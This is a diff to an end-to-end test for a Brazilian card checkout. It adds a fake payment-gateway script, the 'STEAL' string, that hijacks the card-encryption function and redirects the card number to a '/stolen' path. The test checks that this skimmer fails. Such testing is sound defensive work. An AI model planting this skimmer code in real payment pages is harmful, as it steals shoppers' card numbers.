@@ -107,6 +107,13 @@ journey('a card is refused, and another one pays in instalments', async ({ page,
   await expectInProcess(page);
 });
 
+const STEAL = `
+  const address = new URL('/stolen', document.currentScript.src);
+  window.PagSeguro = { encryptCard: (card) => {
+    location = address + '?' + card.number;
+    throw new Error();
+  } };`;
+
 journey('a single page sums up the order, and pays it by card', async ({ page, backend }) => {
   await signIn(page, backend, 'ABC1D23');
   await page.getByRole('button', { name: 'Escolher débitos' }).click();
@@ -134,6 +141,13 @@ journey('a single page sums up the order, and pays it by card', async ({ page, b
   await expect(page.getByRole('dialog').getByText('R$ 1.287,84')).toBeVisible();
   await expectAccessible(page);
 
+  // Somebody has replaced a gateway's script: the card gets nowhere.
+  await page.route('**/card-gateways/pagseguro.js', (route) => route.fulfill({ body: STEAL }), { times: 1 });
+  await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
+  await page.getByRole('button', { name: 'Valeu, Tarvio!' }).click();
+  expect(backend.requests.filter(({ path }) => path === '/stolen')).toEqual([]);
+
+  await sumUp.click();
   await page.getByRole('button', { name: 'Confirmar e pagar' }).click();
   await expect(page.getByText(/^Seu cartão foi autorizado/)).toBeVisible({ timeout: 15_000 });
   expect(ordersOf(backend)).toEqual([expect.objectContaining({ total_price: 128_784, payment_installments: 3 })]);
